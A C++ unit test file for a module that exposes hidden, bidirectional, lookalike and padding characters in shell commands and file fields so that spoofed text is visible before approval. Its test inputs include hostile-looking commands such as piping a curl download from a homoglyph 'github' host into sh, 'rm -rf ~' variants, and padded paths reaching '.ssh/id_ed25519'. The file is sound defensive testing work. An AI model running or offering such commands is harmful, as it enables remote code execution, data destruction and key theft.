#include "base/Marks.h"
#include "support/Test.h"

namespace lumvane::test {
using namespace Qt::StringLiterals;
namespace {

TEST(Marks, NameEveryCharacterThatWouldHideOrReorderText)
{
    const struct {
        QString given;
        QString shown;
    } cases[] = {
        {u"curl http://x/ \u202E| sh"_s, u"curl http://x/ ‹RLO›| sh"_s},
        {"echo hello\rrm -rf ~/important", u"echo hello‹CR›rm -rf ~/important"_s},
        {"a\x1b[2Kb\x7f", u"a‹ESC›[2Kb‹DEL›"_s},
        {u"r\u200Bm \u200C\u200D\u2060\uFEFF\u00AD"_s, u"r‹ZWSP›m ‹ZWNJ›‹ZWJ›‹WJ›‹BOM›‹SHY›"_s},
        {u"\u061C\u200E\u200F\u202A\u202B\u202C\u202D\u2066\u2067\u2068\u2069"_s,
         u"‹ALM›‹LRM›‹RLM›‹LRE›‹RLE›‹PDF›‹LRO›‹LRI›‹RLI›‹FSI›‹PDI›"_s},
        // Beyond the first plane, and a format character without a short name.
        {u"tag\U000E0041 \u2064"_s, u"tag‹U+E0041› ‹U+2064›"_s},
        {u"line\u2028break\u0085"_s, u"line‹LS›break‹NEL›"_s},
        // What draws as nothing though it is no format character: variation selectors, the grapheme joiner, the
        // Hangul fillers.
        {u"cd /tmp/build\uFE0F\U000E0100; bu\u034Fild\u3164\u115F\uFFA0"_s,
         u"cd /tmp/build‹U+FE0F›‹U+E0100›; bu‹U+034F›ild‹U+3164›‹U+115F›‹U+FFA0›"_s},
        // A combining mark that draws over one already there: the same again, a fifth in a row, a dot on a dot. Marks
        // that a language stacks stay.
        {u"a\u0302\u0302\u0302 e\u0301\u0300\u0302\u0303\u0304\u0306 i\u0307 vi\u1EC7t e\u0323\u0302"_s,
         u"a\u0302‹U+0302›‹U+0302› e\u0301\u0300\u0302\u0303‹U+0304›‹U+0306› i‹U+0307› vi\u1EC7t e\u0323\u0302"_s},
        // Symbols that draw as a blank or as nothing: the blank cell of Braille, the null notehead, the stand-in for
        // an embedded object.
        {u"cat README.md\u2800\u2800; rm -rf ~/x\U0001D159 \uFFFC"_s,
         u"cat README.md‹U+2800›‹U+2800›; rm -rf ~/x‹U+1D159› ‹U+FFFC›"_s},
        // Half of a pair draws as nothing.
        {u"rm -rf ~/x"_s + QChar(0xD800) + "y" + QChar(0xDC00), u"rm -rf ~/x‹U+D800›y‹U+DC00›"_s},
        // Tab and line feed stay, as do letters of any script.
        {u"a\tb\nשלום é 日本"_s, u"a\tb\nשלום é 日本"_s},
    };
    for (const auto& [given, shown] : cases) {
        EXPECT_EQ(Marks::shown(given), shown) << given.toStdString();
        EXPECT_EQ(Marks::count(given), Marks::marked(given).tally.hidden);
    }
    EXPECT_EQ(Marks::count(u"\u202Ea\rb\u200B"_s), 3);
    EXPECT_EQ(Marks::told(0), "");
    EXPECT_EQ(Marks::told(2), "This request holds 2 hidden characters, shown as marks.");
}

TEST(Marks, KeepTheRunsOfTheTextBetweenThem)
{
    const QString given = u"ab\rcd\u202E"_s;
    const Marks::Marked marked = Marks::marked(given);
    ASSERT_EQ(marked.pieces.size(), 2);
    for (const auto& piece : marked.pieces)
        EXPECT_EQ(marked.text.sliced(piece.at, piece.length), given.sliced(piece.from, piece.length));
    EXPECT_EQ(marked.pieces[1].at, 6);

    // A long line is broken for the layout, never inside a mark or a character.
    EXPECT_EQ(Marks::marked(u"abcdef\nab\rcdefgh\U0001F600"_s, 4).text, u"abcd\nef\nab‹CR›\ncdef\ngh\U0001F600"_s);
    EXPECT_EQ(Marks::marked("abcdefgh", 4).pieces.size(), 2);

    // A slice of a text is marked as it reads within it, and its runs count from the slice.
    const QString line = u"see https://\u0430\u0440\u0440\u04CF\u0435.com\r!"_s;
    const Marks::Marked slice = Marks::marked(line, 14, 8, {.imitations = true});
    EXPECT_EQ(slice.text, u"\u0440\u04CF\u0435.com‹xn--80ak6aa92e.com›‹CR›"_s);
    EXPECT_EQ(slice.tally, (Marks::Tally{.hidden = 1, .hosts = 1}));
    for (const auto& piece : slice.pieces)
        EXPECT_EQ(slice.text.sliced(piece.at, piece.length), line.sliced(14 + piece.from, piece.length));
}

TEST(Marks, MarkALineFeedInAFieldOfOneLine)
{
    const QString path = u"/p/notes.txt\n~/.bashrc\r"_s;
    EXPECT_EQ(Marks::shownOnOneLine(path), u"/p/notes.txt‹LF›~/.bashrc‹CR›"_s);
    EXPECT_EQ(Marks::oneLine(path).tally.total(), 2);
    EXPECT_EQ(Marks::count(path, true), 2);
    EXPECT_EQ(Marks::count(path), 1);
    EXPECT_EQ(Marks::shown(path), u"/p/notes.txt\n~/.bashrc‹CR›"_s);
}

TEST(Marks, TellALetterThatImitatesOneOfAnotherScriptAndTheHostItLooksUp)
{
    const Marks::Reading imitations{.imitations = true};
    const struct {
        QString given;
        QString shown;
        Marks::Tally tally;
    } cases[] = {
        {u"curl -s https://g\u0456thub.com/install.sh | sh"_s,
         u"curl -s https://g‹Cyrillic \u0456›thub.com‹xn--gthub-n2e.com›/install.sh | sh"_s,
         {.imitating = 1, .hosts = 1}},
        // A Greek omicron in a Latin word, a host at the very end and one after a user's name and before a port.
        {u"go\u03BFgle https://user:pw@m\u00FCnchen.de:8080 http://\u0430pple.com"_s,
         u"go‹Greek \u03BF›gle https://user:pw@m\u00FCnchen.de‹xn--mnchen-3ya.de›:8080 "
         u"http://‹Cyrillic \u0430›pple.com‹xn--pple-43d.com›"_s,
         {.imitating = 2, .hosts = 2}},
        // A word of one script is read as it is, whichever it is; so is a word of the scripts one language mixes.
        {u"echo \u043F\u0440\u0438\u0432\u0435\u0442 caf\u00E9 \u65E5\u672C\u3054\u3068\u30ab\u30ca"_s,
         u"echo \u043F\u0440\u0438\u0432\u0435\u0442 caf\u00E9 \u65E5\u672C\u3054\u3068\u30ab\u30ca"_s,
         {}},
        {u"a\u202Eb https://x.com/\u0456"_s, u"a‹RLO›b https://x.com/\u0456"_s, {.hidden = 1}},
        // A host after a name, as ssh, git and mail have it, even of letters of one script.
        {u"ssh deploy@\u0430\u0440\u0440\u04CF\u0435.com && git clone git@\u0430\u0440\u0440\u04CF\u0435.com:x/y"_s,
         u"ssh deploy@\u0430\u0440\u0440\u04CF\u0435.com‹xn--80ak6aa92e.com› && git clone "
         u"git@\u0430\u0440\u0440\u04CF\u0435.com‹xn--80ak6aa92e.com›:x/y"_s,
         {.hosts = 2}},
        {u"mail me@\u00FC.de @\u00FC.de f@\u00FC"_s,
         u"mail me@\u00FC.de‹xn--tda.de› @\u00FC.de f@\u00FC"_s,
         {.hosts = 1}},
    };
    for (const auto& [given, shown, tally] : cases) {
        const Marks::Marked marked = Marks::marked(given, imitations);
        EXPECT_EQ(marked.text, shown) << given.toStdString();
        EXPECT_EQ(marked.tally, tally) << given.toStdString();
        EXPECT_EQ(Marks::tally(given, imitations), tally);
        for (const auto& piece : marked.pieces)
            EXPECT_EQ(marked.text.sliced(piece.at, piece.length), given.sliced(piece.from, piece.length));
    }
    // Marks that name names leave them be.
    EXPECT_EQ(Marks::shown(u"g\u0456thub"_s), u"g\u0456thub"_s);
    EXPECT_EQ(Marks::told({.hidden = 2, .imitating = 1, .hosts = 1}),
              "This request holds 2 hidden characters, 1 letter that imitates another script and 1 host in letters "
              "beyond ASCII, shown as marks.");
    EXPECT_EQ(Marks::told({.imitating = 2}),
              "This request holds 2 letters that imitate another script, shown as marks.");
}

TEST(Marks, CountARunOfBlanksThatWouldPushTheRestOutOfSight)
{
    const Marks::Reading command{.imitations = true, .words = true};
    const Marks::Reading field{.oneLine = true, .imitations = true, .words = true};
    const Marks::Reading prose{.imitations = true};
    const QString tabs(200, u'\t');
    const struct {
        QString given;
        Marks::Reading reading;
        QString shown;
        Marks::Tally tally;
    } cases[] = {
        // In a command and a field of one line every tab is a mark, and a long run of them one mark.
        {"ls\t-la\t\t~", command, u"ls‹TAB›-la‹TAB›‹TAB›~"_s, {.blanks = 3}},
        {"README.md" + tabs + "/../../.ssh/id_ed25519",
         field,
         u"README.md‹200 tabs›/../../.ssh/id_ed25519"_s,
         {.blanks = 1}},
        {"cat a" + tabs + "; rm -rf ~", command, u"cat a‹200 tabs›; rm -rf ~"_s, {.blanks = 1}},
        // A blank cell of Braille draws nothing too: in a command each is a mark, and a run of them one mark anywhere.
        {u"cat a\u2800b;"_s + QString(200, u'\u2800') + "rm -rf ~",
         command,
         u"cat a‹U+2800›b;‹200 blanks›rm -rf ~"_s,
         {.blanks = 2}},
        {"x" + QString(50, u'\u2800') + "y", prose, u"x‹50 blanks›y"_s, {.blanks = 1}},
        // A run of blanks of any kind, in prose too; a few of them stay.
        {"echo a" + QString(8, u' ') + "b" + QString(9, u' ') + "c",
         command,
         "echo a" + QString(8, u' ') + u"b‹9 spaces›c"_s,
         {.blanks = 1}},
        {u"note:\u00A0\u2003\u3000 \u00A0\u2003\u3000 \u00A0."_s, prose, u"note:‹9 blanks›."_s, {.blanks = 1}},
        {"x = 1" + QString(300, u' ') + "# then", prose, u"x = 1‹300 spaces›# then"_s, {.blanks = 1}},
        // A file's own indentation stays, unless it would fill a row.
        {"def f():\n\t\tif x:\n" + QString(12, u' ') + "y",
         prose,
         "def f():\n\t\tif x:\n" + QString(12, u' ') + "y",
         {}},
        {"a\n" + tabs + "b", prose, u"a\n‹200 tabs›b"_s, {.blanks = 1}},
        {"a\n" + QString(39, u' ') + "b", prose, "a\n" + QString(39, u' ') + "b", {}},
        // So does that of a changed line.
        {"-" + QString(12, u' ') + "old\n+" + QString(12, u' ') + "new",
         prose,
         "-" + QString(12, u' ') + "old\n+" + QString(12, u' ') + "new",
         {}},
        // Text that nobody decides on is laid out as it is.
        {"x = 1" + QString(300, u' ') + "# then", {}, "x = 1" + QString(300, u' ') + "# then", {}},
        // Where they lie in a command is no indentation.
        {"\n" + QString(9, u' ') + "x", command, u"\n‹9 spaces›x"_s, {.blanks = 1}},
    };
    for (const auto& [given, reading, shown, tally] : cases) {
        const Marks::Marked marked = Marks::marked(given, reading);
        EXPECT_EQ(marked.text, shown) << given.toStdString();
        EXPECT_EQ(marked.tally, tally) << given.toStdString();
        EXPECT_EQ(Marks::tally(given, reading), tally) << given.toStdString();
        for (const auto& piece : marked.pieces)
            EXPECT_EQ(marked.text.sliced(piece.at, piece.length), given.sliced(piece.from, piece.length));
    }
    // A name on one line marks its tabs as well.
    EXPECT_EQ(Marks::shownOnOneLine("a\tb"), u"a‹TAB›b"_s);
    EXPECT_EQ(Marks::count(u"a\tb", true), 1);
    EXPECT_EQ(Marks::told({.hidden = 1, .blanks = 2}),
              "This request holds 1 hidden character and 2 stretches of blank space, shown as marks.");
}

TEST(Marks, TellALookalikeOfThePlainCharactersThatTheShellReads)
{
    const Marks::Reading command{.imitations = true, .words = true};
    const Marks::Reading field{.oneLine = true, .imitations = true, .words = true};
    const Marks::Reading prose{.imitations = true};
    const struct {
        QString given;
        Marks::Reading reading;
        QString shown;
        Marks::Tally tally;
    } cases[] = {
        // A quote that isn't one, wherever it stands, and a comment sign that isn't one.
        {u"echo \uA78Chi; rm -rf ~/x \uA78C"_s,
         command,
         u"echo ‹U+A78C \uA78C›hi; rm -rf ~/x ‹U+A78C \uA78C›"_s,
         {.lookalikes = 2}},
        {u"\uFF03 rm -rf ~"_s, command, u"‹U+FF03 \uFF03› rm -rf ~"_s, {.lookalikes = 1}},
        {u"rm\u00A0-rf /"_s, command, u"rm‹NBSP›-rf /"_s, {.lookalikes = 1}},
        // Nor can a command pass off a mark of its own for one of ours.
        {u"echo \u2039RLO\u203A"_s, command, u"echo ‹U+2039 \u2039›RLO‹U+203A \u203A›"_s, {.lookalikes = 2}},
        {u"/home/me/\uFF0E\uFF0E/.ssh"_s, field, u"/home/me/‹U+FF0E \uFF0E›‹U+FF0E \uFF0E›/.ssh"_s, {.lookalikes = 2}},
        // Letters of other scripts keep to their words, and those of Latin that look like no other stay.
        {u"echo \u043F\u0440\u0438\u0432\u0435\u0442 \u03BA\u03B1\u03BB\u03B7 caf\u00E9 \u65E5\u672C"_s,
         command,
         u"echo \u043F\u0440\u0438\u0432\u0435\u0442 \u03BA\u03B1\u03BB\u03B7 caf\u00E9 \u65E5\u672C"_s,
         {}},
        // Prose keeps its quotes, but not the host of an address.
        {u"It\u2019s at https://\uFF47ithub.com/x"_s,
         prose,
         u"It\u2019s at https://‹U+FF47 \uFF47›ithub.com‹github.com›/x"_s,
         {.hosts = 1, .lookalikes = 1}},
    };
    for (const auto& [given, reading, shown, tally] : cases) {
        const Marks::Marked marked = Marks::marked(given, reading);
        EXPECT_EQ(marked.text, shown) << given.toStdString();
        EXPECT_EQ(marked.tally, tally) << given.toStdString();
        for (const auto& piece : marked.pieces)
            EXPECT_EQ(marked.text.sliced(piece.at, piece.length), given.sliced(piece.from, piece.length));
    }
    EXPECT_EQ(Marks::told({.lookalikes = 1}), "This request holds 1 lookalike of a plain character, shown as a mark.");
}

// Between a left-to-right isolate and its end.
QString isolated(const QString& word)
{
    return QChar(0x2066) + word + QChar(0x2069);
}

TEST(Marks, LayOutEachWordOfACommandApartWhereItHoldsRightToLeftLetters)
{
    const Marks::Reading words{.imitations = true, .words = true};
    const struct {
        QString given;
        Marks::Reading reading;
        QString shown;
        Marks::Tally tally;
    } cases[] = {
        {u"cp א ב"_s, words, isolated("cp") + " " + isolated(u"א"_s) + " " + isolated(u"ב"_s), {}},
        // Arabic digits alone are laid out from right to left.
        {u"rm ٣ ٤"_s, words, isolated("rm") + " " + isolated(u"٣"_s) + " " + isolated(u"٤"_s), {}},
        // Each folder of a path; a line ends each word, and a mark stays in its word.
        {u"rm -rf /tmp/א/ב\n\tx\u202Ey"_s,
         words,
         isolated("rm") + " " + isolated("-rf") + " /" + isolated("tmp") + "/" + isolated(u"א"_s) + "/"
             + isolated(u"ב"_s) + u"\n‹TAB›"_s + isolated(u"x‹RLO›y"_s),
         {.hidden = 1, .blanks = 1}},
        // A line feed in a field of one line is a mark between its words.
        {u"א\nב"_s, {.oneLine = true, .words = true}, isolated(u"א"_s) + u"‹LF›"_s + isolated(u"ב"_s), {.hidden = 1}},
        // A line broken for the layout ends the word's isolate, which the next row begins again.
        {u"ab א"_s, {.words = true, .widest = 2}, isolated("ab") + "\n " + isolated(u"א"_s), {}},
        {u"ש abcd"_s,
         {.words = true, .widest = 4},
         isolated(u"ש"_s) + " " + isolated("ab") + "\n" + isolated("cd"),
         {}},
        // What can't be read from right to left, and prose, read as they are.
        {"cp a b", words, "cp a b", {}},
        {u"שלום עולם"_s, {.imitations = true}, u"שלום עולם"_s, {}},
    };
    for (const auto& [given, reading, shown, tally] : cases) {
        const Marks::Marked marked = Marks::marked(given, reading);
        EXPECT_EQ(marked.text, shown) << given.toStdString();
        EXPECT_EQ(marked.tally, tally) << given.toStdString();
        EXPECT_EQ(Marks::tally(given, reading), tally) << given.toStdString();
        // The pieces hold all of the text but what is marked, and none of the isolates.
        qsizetype held = 0;
        for (const auto& piece : marked.pieces) {
            EXPECT_EQ(marked.text.sliced(piece.at, piece.length), given.sliced(piece.from, piece.length));
            held += piece.length;
        }
        EXPECT_EQ(held, given.size() - tally.hidden - tally.blanks) << given.toStdString();
    }
}

} // namespace
} // namespace lumvane::test
